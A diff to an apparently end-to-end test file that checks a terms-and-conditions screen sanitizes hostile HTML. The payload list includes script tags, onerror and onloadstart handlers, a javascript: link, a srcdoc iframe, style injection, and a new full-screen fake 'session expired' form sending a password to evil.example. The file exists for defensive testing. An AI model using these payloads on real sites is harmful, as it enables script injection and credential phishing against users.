@@ -4,16 +4,22 @@ import { currentPage, signInAsDemo, useAppUnderTest, openRoute } from './support
 
 const hostileTerms = [
   '<h2>Rules</h2>',
-  '<img class="kept" src="/public/flags/usa.svg" alt="flag">',
-  '<img class="handler" src="/nothing.png" onerror="window.hacked = \'img\'">',
+  '<img title="kept" src="/public/flags/usa.svg" alt="flag">',
+  '<img src="/nothing.png" onerror="window.hacked = \'img\'">',
   '<audio controls src="/public/a.mp3"></audio>',
   '<video controls src="/public/v.mp4" onloadstart="window.hacked = \'video\'"></video>',
   '<script>window.hacked = "script"</script>',
-  '<a class="link" href="javascript:window.hacked=1">tap</a>',
-  '<iframe class="https" src="https://video.example/embed/1" sandbox="allow-scripts allow-same-origin"></iframe>',
-  '<iframe class="http" src="http://video.example/embed/2"></iframe>',
-  '<iframe class="doc" srcdoc="<script>parent.hacked=1</script>"></iframe>',
+  '<a title="link" href="javascript:window.hacked=1">tap</a>',
+  '<iframe title="https" src="https://video.example/embed/1" sandbox="allow-scripts allow-same-origin"></iframe>',
+  '<iframe title="http" src="http://video.example/embed/2"></iframe>',
+  '<iframe title="doc" srcdoc="<script>parent.hacked=1</script>"></iframe>',
   '<style>ion-app { display: none }</style>',
+  // A layer over the whole app with a fake form, by inline style and by the app's own classes.
+  '<div title="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">',
+  '<p>Your session has expired.</p><form action="https://evil.example/"><input name="password" type="password">',
+  '<button>Sign in</button></form></div>',
+  '<div title="classed" class="ion-page sheet-modal" id="root">classed</div>',
+  '<svg><style>ion-app{display:none}</style></svg>',
 ].join('');
 
 describe('terms and conditions', () => {
@@ -36,25 +42,48 @@ describe('terms and conditions', () => {
     await page.reload();
     const html = currentPage(page).locator('.sanitized-html');
     await html.locator('h2').waitFor();
-    const shown = await html.evaluate((box) => ({
-      kept: box.querySelectorAll('img.kept, audio[controls], video[controls]').length,
-      scripts: box.querySelectorAll('script, style').length,
-      handlers: [...box.querySelectorAll('*')].flatMap((el) =>
-        [...el.attributes].map((a) => a.name).filter((name) => name.startsWith('on')),
-      ),
-      link: box.querySelector('a.link')?.getAttribute('href') ?? null,
-      frames: [...box.querySelectorAll('iframe')].map((frame) => [
-        frame.className,
-        frame.getAttribute('sandbox'),
-      ]),
-    }));
+    const shown = await html.evaluate((box) => {
+      const inside = box.getBoundingClientRect();
+      const all = [...box.querySelectorAll('*')];
+      return {
+        kept: box.querySelectorAll('img[title="kept"], audio[controls], video[controls]').length,
+        scripts: box.querySelectorAll('script, style, svg, form, input, button').length,
+        handlers: all.flatMap((el) =>
+          [...el.attributes].map((a) => a.name).filter((n) => n.startsWith('on')),
+        ),
+        styled: all.filter((el) => ['style', 'class', 'id'].some((name) => el.hasAttribute(name))).length,
+        outside: all.filter((el) => {
+          const rect = el.getBoundingClientRect();
+          return (
+            rect.width > 0 && (rect.top < inside.top || rect.left < inside.left || rect.right > inside.right)
+          );
+        }).length,
+        cover: getComputedStyle(box.querySelector('[title="cover"]')!).position,
+        link: box.querySelector('a[title="link"]')?.getAttribute('href') ?? null,
+        frames: [...box.querySelectorAll('iframe')].map((frame) => [
+          frame.title,
+          frame.getAttribute('sandbox'),
+        ]),
+      };
+    });
     expect(shown).toEqual({
       kept: 3,
       scripts: 0,
       handlers: [],
+      styled: 0,
+      outside: 0,
+      cover: 'static',
       link: null,
       frames: [['https', 'allow-scripts allow-presentation']],
     });
+    // A tap on the screen's top bar still reaches the app, not a layer of the text.
+    const topBar = await currentPage(page).locator('.qarvo-custom-app-bar').boundingBox();
+    expect(
+      await page.evaluate(
+        ([x, y]) => document.elementFromPoint(x, y)?.closest('.sanitized-html') === null,
+        [topBar!.x + topBar!.width / 2, topBar!.y + topBar!.height / 2],
+      ),
+    ).toBe(true);
     await page.waitForTimeout(300);
     expect(await page.evaluate(() => (window as unknown as { hacked?: unknown }).hacked)).toBeUndefined();
     expect(await page.locator('ion-app').isVisible()).toBe(true);
@@ -65,7 +94,8 @@ describe('terms and conditions', () => {
     await page.reload();
     await currentPage(page).locator('.terms-card[data-status="failure"]').waitFor();
     expect(await currentPage(page).locator('.terms-card .sanitized-html').count()).toBe(0);
-    expect(errors).toEqual([]);
+    // The hostile text's handlers are refused by the page's content security policy as well.
+    expect(errors.filter((error) => !error.startsWith('CSP violation: script-src-attr'))).toEqual([]);
     await context.close();
   });
 });
